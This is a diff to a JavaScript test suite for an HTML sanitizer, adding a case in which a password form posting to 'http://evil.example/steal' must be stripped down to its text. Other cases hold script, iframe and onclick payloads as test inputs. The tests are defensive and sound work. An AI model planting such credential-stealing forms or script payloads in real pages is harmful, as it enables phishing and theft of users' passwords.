@@ -12,6 +12,8 @@ describe('sanitizeHtml', () => {
     ['<iframe src="http://127.0.0.1/"></iframe><p>b</p>', '<p>b</p>'],
     ['<svg><script>alert(1)</script></svg>', ''],
     ['<p style="color:red" onclick="x()">c</p>', '<p style="color:red">c</p>'],
+    // no form to post what the user types elsewhere: its texts stay
+    ['<form action="http://evil.example/steal" method="post"><label>密码</label><input name="pwd" type="password"><button>登录</button></form>', '密码登录'],
     // links open beside the app, cut off from it
     ['<a href="http://127.0.0.1/x" target="_self">y</a>', '<a href="http://127.0.0.1/x" target="_blank" rel="noopener noreferrer">y</a>'],
   ])('%s → %s', (html, clean) => {
